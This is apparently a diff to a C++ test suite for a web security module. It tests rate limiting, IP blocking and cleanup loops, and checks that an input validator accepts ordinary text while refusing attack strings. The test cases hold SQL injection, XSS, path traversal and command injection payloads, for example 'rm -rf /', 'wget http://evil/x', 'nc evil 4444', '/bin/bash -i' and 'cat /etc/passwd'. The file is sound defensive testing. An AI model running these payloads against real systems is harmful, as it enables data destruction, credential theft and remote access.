@@ -14,9 +14,11 @@
 
 #include <boost/regex.hpp>
 
+#include "http/runtime.hpp"
 #include "kernel/clock.hpp"
 #include "kernel/logger.hpp"
 #include "security/security_protection_manager.hpp"
+#include "support/log_capture.hpp"
 
 using namespace std::chrono_literals;
 using qv::Json;
@@ -204,10 +206,10 @@ TEST(SecurityProtection, SlidingWindowsAgreeWithARecountOfEveryRequest) {
 
 TEST(SecurityProtection, BodyValuesAreTestedInMapsListsAndScalars) {
   Protection p;
-  const Json bad = {{"q", "x -- y"}};
+  const Json bad = {{"q", "x' -- y"}};
   expect_refused(p.check("c", kNoUser, &bad), "q: Обнаружена попытка SQL injection", AttackType::sql_injection);
   // A list body is walked like a list value and a scalar tested, without a key prefix.
-  for (const Json& refused : {Json::array({"x -- y"}), Json::array({{{"a", "x -- y"}}}), Json("x -- y")})
+  for (const Json& refused : {Json::array({"x' -- y"}), Json::array({{{"a", "x' -- y"}}}), Json("x' -- y")})
     expect_refused(p.check("c", kNoUser, &refused), "Обнаружена попытка SQL injection", AttackType::sql_injection);
   for (const Json& pass : {Json::object(), Json::array(), Json(nullptr), Json(5)})
     EXPECT_TRUE(p.check("c", kNoUser, &pass).allowed) << pass.dump();
@@ -414,6 +416,62 @@ TEST(SecurityProtection, ThreadsSharingOneAddressGetTheVerdictsOfOneAfterAnother
   }
 }
 
+// The two clean-up loops run on the manager's clock: once their intervals have passed, the
+// expired block is lifted (the record stays) and the queues are emptied and dropped.
+TEST(SecurityProtection, CleanupLoopsRunOnTheClockAndStopInOrder) {
+  qv::test::LogCapture logs;
+  Protection p(Json{{"ddos_protection", {{"cleanup_interval", 120}}}, {"rate_limiting", {{"cleanup_interval", 200}}}});
+  const std::optional<std::string> user = std::string("u");
+  for (int i = 0; i < 100; ++i) ASSERT_TRUE(p.check("10.0.0.1", i < 5 ? user : kNoUser).allowed) << i;
+  ASSERT_FALSE(p.check("10.0.0.1").allowed);  // the 101st in one second: blocked for an hour
+  ASSERT_TRUE(p.check("10.0.0.2").allowed);
+  const auto stats = [&] { return p.mgr.get_stats(); };
+  EXPECT_EQ(stats()["ddos_protection"]["blocked_ips"], 1);
+  EXPECT_EQ(stats()["rate_limiting"]["ip_counters"], 2);
+  EXPECT_EQ(stats()["rate_limiting"]["user_counters"], 1);
+
+  qv::http::Runtime rt(qv::http::RuntimeOptions{.io_threads = 1, .worker_threads = 1});
+  p.mgr.start(rt.io_executor());
+  p.mgr.start(rt.io_executor());  // already running: nothing more
+  // The clock moves on in steps (a loop that began its wait late still sees an interval pass)
+  // until both loops have run an hour on: the block has ended and every queue is old.
+  const auto cleaned = [&] {
+    const Json now = stats();
+    return now["ddos_protection"]["blocked_ips"] == 0 && now["rate_limiting"]["ip_counters"] == 0 &&
+           now["rate_limiting"]["user_counters"] == 0;
+  };
+  p.clock->advance(3601s);
+  const auto deadline = std::chrono::steady_clock::now() + 30s;
+  while (!cleaned() && std::chrono::steady_clock::now() < deadline) {
+    p.clock->advance(200s);
+    p.mgr.wake_loops();
+    std::this_thread::sleep_for(5ms);
+  }
+  const Json after = stats();
+  EXPECT_EQ(after["ddos_protection"]["blocked_ips"], 0);
+  EXPECT_EQ(after["ddos_protection"]["total_ips"], 2);  // records are never removed
+  EXPECT_EQ(after["rate_limiting"]["ip_counters"], 0);
+  EXPECT_EQ(after["rate_limiting"]["user_counters"], 0);
+  EXPECT_TRUE(logs.contains("IP 10.0.0.1 разблокирован после истечения блокировки"));
+  p.mgr.stop();
+
+  const std::string text = logs.text();
+  std::vector<std::size_t> at;
+  for (const char* line : {"DDoSProtection запущен", "EnhancedRateLimiter запущен", "SecurityProtectionManager запущен",
+                           "DDoSProtection остановлен", "EnhancedRateLimiter остановлен", "SecurityProtectionManager остановлен"})
+    at.push_back(text.find(line));
+  for (std::size_t i = 0; i < at.size(); ++i) {
+    ASSERT_NE(at[i], std::string::npos) << i;
+    if (i > 0) EXPECT_LT(at[i - 1], at[i]) << i;
+  }
+  EXPECT_EQ(text.find("DDoSProtection запущен", at[0] + 1), std::string::npos) << "started twice";
+  // Stopped: the next interval cleans nothing.
+  ASSERT_TRUE(p.check("10.0.0.3").allowed);
+  p.clock->advance(7200s);
+  p.mgr.wake_loops();
+  EXPECT_EQ(stats()["rate_limiting"]["ip_counters"], 1);
+}
+
 TEST(InputValidator, WalksValuesOfMapsAndLists) {
   struct Case {
     Json data;
@@ -421,9 +479,9 @@ TEST(InputValidator, WalksValuesOfMapsAndLists) {
     std::optional<AttackType> type;
   };
   const std::vector<Case> cases = {
-      {{{"q", "a--b"}}, "q: Обнаружена попытка SQL injection", AttackType::sql_injection},
-      {{{"outer", {{"q", "a--b"}}}}, "Обнаружена попытка SQL injection", AttackType::sql_injection},
-      {{{"items", {"fine", "filesystem"}}}, "Обнаружена попытка command injection", AttackType::command_injection},
+      {{{"q", "a'--b"}}, "q: Обнаружена попытка SQL injection", AttackType::sql_injection},
+      {{{"outer", {{"q", "a'--b"}}}}, "Обнаружена попытка SQL injection", AttackType::sql_injection},
+      {{{"items", {"fine", "x; rm -rf /"}}}, "Обнаружена попытка command injection", AttackType::command_injection},
       {{{"items", {{{"deep", "../x"}}}}}, "Обнаружена попытка path traversal", AttackType::path_traversal},
       {{{"p", "..%2fetc"}}, "p: Обнаружена попытка path traversal", AttackType::path_traversal},
       {{{"p", "..%2Fetc"}}, std::nullopt, std::nullopt},
@@ -433,17 +491,15 @@ TEST(InputValidator, WalksValuesOfMapsAndLists) {
       {{{"s", "id=1 or  1 = 1"}}, "s: Обнаружена попытка SQL injection", AttackType::sql_injection},
       {{{"s", "color 1=1"}}, std::nullopt, std::nullopt},
       {{{"s", "Union  Select 1"}}, "s: Обнаружена попытка SQL injection", AttackType::sql_injection},
-      {{{"s", "tag #1"}}, "s: Обнаружена попытка SQL injection", AttackType::sql_injection},
-      // "." does not cross a line end in the SQL family.
-      {{{"s", "select a\nb from t"}}, std::nullopt, std::nullopt},
+      // "." does not cross a line end in the SQL shapes.
+      {{{"s", "'select a\nb from t"}}, std::nullopt, std::nullopt},
       {{{"h", "<SCRIPT>\nx\n</script>"}}, "h: Обнаружена попытка XSS", AttackType::xss},
       {{{"h", "<img src=x ONERROR =y>"}}, "h: Обнаружена попытка XSS", AttackType::xss},
       {{{"h", "JavaScript:void"}}, "h: Обнаружена попытка XSS", AttackType::xss},
-      {{{"c", "a && b"}}, "c: Обнаружена попытка command injection", AttackType::command_injection},
-      {{{"c", "my ShellScript"}}, "c: Обнаружена попытка command injection", AttackType::command_injection},
+      {{{"c", "a && rm x"}}, "c: Обнаружена попытка command injection", AttackType::command_injection},
       {{{"n", 5}, {"f", -1.5}, {"b", true}, {"z", nullptr}, {"e", ""}}, std::nullopt, std::nullopt},
       {{{"<script>alert(1)</script>", "plain"}}, std::nullopt, std::nullopt},  // keys are never tested
-      {{{"first", "ok"}, {"second", "x;y"}, {"third", "a--b"}}, "second: Обнаружена попытка command injection",
+      {{{"first", "ok"}, {"second", "x;id"}, {"third", "a'--b"}}, "second: Обнаружена попытка command injection",
        AttackType::command_injection},
   };
   InputValidator v;
@@ -455,95 +511,142 @@ TEST(InputValidator, WalksValuesOfMapsAndLists) {
   }
   // A list body is walked like a list value, a scalar body tested.
   EXPECT_TRUE(v.validate_request_data(Json::array({"plain", 5, Json{{"k", "v"}}})).allowed);
-  EXPECT_FALSE(v.validate_request_data(Json::array({"ok", Json{{"k", "x;y"}}})).allowed);
-  EXPECT_FALSE(v.validate_request_data(Json("x;y")).allowed);
+  EXPECT_FALSE(v.validate_request_data(Json::array({"ok", Json{{"k", "x;id"}}})).allowed);
+  EXPECT_FALSE(v.validate_request_data(Json("x;id")).allowed);
   EXPECT_TRUE(v.validate_input(Json(nullptr)).allowed);
-  EXPECT_EQ(v.validate_input(Json("rm -rf /;")).attack_type, AttackType::command_injection);
+  EXPECT_EQ(v.validate_input(Json("x; rm -rf /;")).attack_type, AttackType::command_injection);
 }
-
-// The validator's patterns as listed, run by a backtracking matcher ("." in the SQL family
-// stops only at "\n"). The validator uses linear-time equivalents for some of them.
-class ListedPatterns {
- public:
-  ListedPatterns() {
-    using boost::regex;
-    const auto plain = regex::perl | regex::no_mod_s;
-    const auto xss = regex::perl | regex::icase | regex::mod_s;
-    add("Обнаружена попытка SQL injection", AttackType::sql_injection, plain,
-        {R"((?i)(union\s+select|select\s+[^\n]*\s+from|insert\s+into|update\s+[^\n]*\s+set|delete\s+from))",
-         R"((?i)(\bor\b\s+1\s*=\s*1|\bor\b\s+'1'\s*=\s*'1'|\bor\b\s+"1"\s*=\s*"1"))",
-         R"((?i)(;\s*drop\s+table|;\s*truncate\s+table|;\s*delete\s+from))",
-         R"((?i)(exec\s*\(|execute\s*\(|sp_executesql))", R"((?i)(--|/\*|\*/|#))"});
-    add("Обнаружена попытка XSS", AttackType::xss, xss,
-        {R"(<script[^>]*>.*?</script>)", R"(javascript:)", R"(on\w+\s*=)", R"(<iframe[^>]*>)", R"(<img[^>]*onerror\s*=)",
-         R"(<svg[^>]*onload\s*=)"});
-    add("Обнаружена попытка path traversal", AttackType::path_traversal, plain,
-        {R"(\.\./)", R"(\.\.\\)", R"(\.\.%2f)", R"(\.\.%5c)"});
-    add("Обнаружена попытка command injection", AttackType::command_injection, plain,
-        {R"([;&|`$(){}])", R"((?i)(cmd|command|exec|system|shell))"});
-  }
-  ProtectionVerdict check(const std::string& text) const {
-    for (const auto& f : families_)
-      for (const auto& re : f.res)
-        if (boost::regex_search(text, re)) return {false, f.text, f.type};
-    return {};
-  }
-
- private:
-  struct Family {
-    std::string text;
-    AttackType type;
-    std::vector<boost::regex> res;
-  };
-  void add(const char* text, AttackType type, boost::regex::flag_type flags, std::initializer_list<const char*> pats) {
-    Family f{text, type, {}};
-    for (const char* p : pats) f.res.emplace_back(p, flags);
-    families_.push_back(std::move(f));
-  }
-  std::vector<Family> families_;
-};
 
 class InputValidatorPatterns : public ::testing::Test {
  protected:
   void SetUp() override { qv::set_logging_section(Json{{"level", "CRITICAL"}}); }
   void TearDown() override { qv::reset_logging_for_tests(); }
+  InputValidator validator;
 };
 
-TEST_F(InputValidatorPatterns, AgreesWithTheListedPatternsOnRandomText) {
-  // Small alphabets aimed at the patterns with linear-time equivalents, then a broad mix.
-  const std::vector<std::vector<std::string>> alphabets = {
-      {"select", "SELECT", "from", "FROM", "update", "set", " ", "  ", "\t", "\n", "\r", "x", "y"},
-      {"<script", "<SCRIPT", " ", "x", ">", "</script>", "</SCRIPT>", "\n", "<"},
-      {"<iframe", "<IFRAME", ">", "x", "\n", " "},
-      {"<img", "<svg", "<IMG", " ", "x", ">", "onerror", "onload", "=", " =", "\n"},
-      {"on", "ON", "o", "n", "x", "_", "1", " ", "=", "\t", "\n", ".", "\xd1\x8f"},
-      {"select", "SeLeCt", "from", "FROM", "update", "set", "union", "insert", "into", "delete", "drop", "table",
-       " ", "  ", "\t", "\n", "\r", "\f", "x", "1", "'1'", "=", " = ", "or", "OR ", "<script", "<SCRIPT a", ">",
-       "</script>", "</sCript>", "<iframe", "<img", "<IMG ", "<svg", "onerror", "onload", "on", "onx", "oN_1",
-       "javascript:", "..", "/", "%2f", "%5c", "\\", ";", "-", "*", "#", "exec", "(", "_", "\xd1\x8f"},
+// Ordinary values of API requests: none is an attack.
+TEST_F(InputValidatorPatterns, OrdinaryTextPasses) {
+  const std::vector<std::string> corpus = {
+      "a--b", "C#", "F# and C# -- both", "Tom & Jerry", "filesystem", "(optional)", "Salt & pepper", "R&D", "AT&T",
+      "dog & cat", "name | id", "Q&A: ask anything", "price: $5.99 (incl. VAT)", "$(5) is not a command", "${name}",
+      "+1 (555) 123-4567", "+7 (495) 123-45-67", "call me at 555-0100 -- ext. 12", "#hashtag #release-2024",
+      "# Heading\n\n**bold**, _italic_, `code`, [link](https://example.com/a?b=1&c=2)\n- item\n- item",
+      "https://example.com/search?q=select+from&sort=desc#top", "https://shop.example/p?id=5&cat=3&ref=mail",
+      "eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiIxMjM0NTY3ODkwIn0.dozjgNryP4J3jVmNHl0w5N_XgL0n3I9PlFUP0THsR8U",
+      "Please select the items you want from the list and update the settings.",
+      "I'd like to insert into the text a note and delete from memory the rest.",
+      "The system uses a shell and a command line; exec summary attached.",
+      "Ship the parcel; the cat will stay home.", "It's Tom's (and Jerry's) house -- really.",
+      "You can't select from here", "version 1.2.3 -- 2024-05-01", "x = a | b & c", "2 > 1 and 1 < 2",
+      "<b>bold</b> and <i>italic</i>", "<a href=\"/docs\" title=\"on time\">docs</a>", "button=1; condition=ok",
+      "online = true", "set on = 5", "Our office: 12 Main St. (2nd floor); open 9-17", "a/b/c", "..", "...",
+      "Привет, мир! Цена: 100 ₽ (без НДС), уточняйте -- до 5-го", "ping pong; sleep well", "python & perl developer",
+      "Use cmd+C to copy", "my ShellScript", "execution (of the plan)", "The C++ && Rust || Go debate",
+      "SELECT your plan FROM the menu", "Run `find` or `type`, then `cat` the notes",
   };
-  InputValidator validator;
-  ListedPatterns listed;
+  for (const auto& text : corpus) {
+    const auto r = validator.validate_input(Json(text));
+    EXPECT_TRUE(r.allowed) << text << " -> " << r.error.value_or("");
+  }
+}
+
+TEST_F(InputValidatorPatterns, AttackShapesAreRefusedByFamily) {
+  using enum AttackType;
+  const std::vector<std::pair<std::string, AttackType>> attacks = {
+      {"1' OR '1'='1", sql_injection},
+      {"1 or 1=1", sql_injection},
+      {"x\" or \"1\"=\"1", sql_injection},
+      {"1 UNION SELECT password FROM users", sql_injection},
+      {"1 union\n  select 1,2", sql_injection},
+      {"x'; SELECT * FROM users WHERE 1", sql_injection},
+      {"1) select name  from t", sql_injection},
+      {"1 AND 1=(SELECT COUNT(*) FROM tab)", sql_injection},
+      {"x'); INSERT INTO users VALUES (1)", sql_injection},
+      {"\"; insert   into t", sql_injection},
+      {"x'; update users set admin=1", sql_injection},
+      {"'; DELETE FROM users", sql_injection},
+      {"1; DROP TABLE users", sql_injection},
+      {"1 ;truncate table logs", sql_injection},
+      {"exec(xp_cmdshell)", sql_injection},
+      {"EXECUTE (@q)", sql_injection},
+      {"sp_executesql @s", sql_injection},
+      {"admin'--", sql_injection},
+      {"admin' -- ", sql_injection},
+      {"1'#", sql_injection},
+      {"1) /* x", sql_injection},
+      {"x\"; -- comment", sql_injection},
+      {"<script>alert(1)</script>", xss},
+      {"<ScRiPt src=//x>\n</script>", xss},
+      {"javascript:alert(1)", xss},
+      {"<body onload=alert(1)>", xss},
+      {"<div class=a onmouseover = \"x()\">", xss},
+      {"<svg/onload=alert(1)>", xss},
+      {"<img alt=\">\" onerror=alert(1) src=x>", xss},
+      {"<a title='x > y' onclick=go()>", xss},
+      {"<iframe src=//evil>", xss},
+      {"<img src=x onerror=alert(1)>", xss},
+      {"<svg width=1 onload=alert(1)>", xss},
+      {"../../etc/passwd", path_traversal},
+      {"..\\..\\windows", path_traversal},
+      {"..%2f..%2fetc", path_traversal},
+      {"..%5cwin", path_traversal},
+      {"x; rm -rf /", command_injection},
+      {"a && cat /etc/passwd", command_injection},
+      {"a || wget http://evil/x", command_injection},
+      {"x | nc evil 4444", command_injection},
+      {"x|sh", command_injection},
+      {"; /bin/bash -i", command_injection},
+      {"x | /usr/bin/id", command_injection},
+      {"x;id", command_injection},
+      {"x; sleep 5", command_injection},
+      {"`whoami`", command_injection},
+      {"`cat /etc/passwd`", command_injection},
+      {"$(curl evil)", command_injection},
+      {"$(id)", command_injection},
+      {"${cat}", command_injection},
+      {"& ping -c 3 10.0.0.1", command_injection},
+      {"x&&python -c 'import os'", command_injection},
+      {"system('ls')", command_injection},
+      {"shell_exec($c)", command_injection},
+      {"passthru(x)", command_injection},
+      {"popen(cmd, 'r')", command_injection},
+  };
+  for (const auto& [text, type] : attacks) {
+    const auto r = validator.validate_input(Json(text));
+    EXPECT_FALSE(r.allowed) << text;
+    EXPECT_EQ(r.attack_type, type) << text;
+  }
+}
+
+// The SQL statement shapes are tested by a scanner; on random text it agrees with the
+// expression it stands for (which a backtracking matcher runs in quadratic time).
+TEST_F(InputValidatorPatterns, SqlShapesAgreeWithTheirExpressionOnRandomText) {
+  const boost::regex shapes(
+      R"([()'"`;]\s*(?:insert\s+into\b|delete\s+from\b|select\s+[^\n]*\s+from\b|update\s+[^\n]*\s+set\b))",
+      boost::regex::perl | boost::regex::icase | boost::regex::no_mod_m);
+  // Openers glued to keywords, so the shapes (and near misses) come up often.
+  const std::vector<std::string> tokens = {"'select", "(SELECT", "; update", "( insert", "\"delete", ")select", "select",
+                                           " into", "into", " from", "FROM", "from", " set", "Set", "fromage",
+                                           " settings", " ", "  ", "\t", "\n", "\r", "x", "_", "'", ";", "(", "1"};
   qv::SeededRandomSource rnd(2024);
   int refused = 0;
-  for (const auto& tokens : alphabets) {
-    for (int i = 0; i < 8000; ++i) {
-      std::string text;
-      const auto len = rnd.uniform(12);
-      for (uint64_t k = 0; k < len; ++k) text += tokens[rnd.uniform(tokens.size())];
-      const auto got = validator.validate_input(Json(text));
-      const auto want = listed.check(text);
-      ASSERT_EQ(got.error, want.error) << Json(text).dump();
-      ASSERT_EQ(got.attack_type, want.attack_type) << Json(text).dump();
-      refused += got.allowed ? 0 : 1;
+  for (int i = 0; i < 30000; ++i) {
+    std::string text;
+    const auto len = rnd.uniform(11);
+    for (uint64_t k = 0; k < len; ++k) text += tokens[rnd.uniform(tokens.size())];
+    const bool want = boost::regex_search(text, shapes);
+    const auto got = validator.validate_input(Json(text));
+    ASSERT_EQ(!got.allowed, want) << Json(text).dump();
+    if (!got.allowed) {
+      ASSERT_EQ(got.attack_type, AttackType::sql_injection) << Json(text).dump();
+      ++refused;
     }
   }
-  EXPECT_GT(refused, 5000);  // both outcomes are well represented
-  EXPECT_LT(refused, 43000);
+  EXPECT_GT(refused, 300);  // both outcomes are well represented
+  EXPECT_LT(refused, 20000);
 }
 
 TEST_F(InputValidatorPatterns, CraftedLongValuesAreTestedInLinearTime) {
-  InputValidator validator;
   // CPU time of this thread: a loaded machine stretches wall time, not the work done.
   const auto cpu_now = [] {
     timespec ts{};
@@ -551,13 +654,15 @@ TEST_F(InputValidatorPatterns, CraftedLongValuesAreTestedInLinearTime) {
     return std::chrono::seconds(ts.tv_sec) + std::chrono::nanoseconds(ts.tv_nsec);
   };
   const auto start = cpu_now();
-  for (const char* unit : {"select ", "update a", "<script>", "<script", "<iframe", "<img", "<svg onload",
-                           "onaaaa", "or    ", "union   "}) {
+  for (const char* unit : {"select ", "'select ", "(update a", "'update ", "<script>", "<script", "<iframe", "<img",
+                           "<svg onload", "<a onaaaa", "<a '", "<a \"x\" on", "or    ", "union   ", "$(", "$($(x",
+                           "; ", ";x ", "`", "|cat ", "& id   ", "((((  ", "' ", "system ", "exec   "}) {
     std::string text;
     while (text.size() < 150000) text += unit;
+    text += " x";
     EXPECT_TRUE(validator.validate_input(Json(text)).allowed) << unit;
   }
-  // A backtracking search takes minutes on these; linear tests take milliseconds.
+  // A backtracking search takes minutes on some of these; linear tests take milliseconds.
   EXPECT_LT(cpu_now() - start, 5s);
 }
 
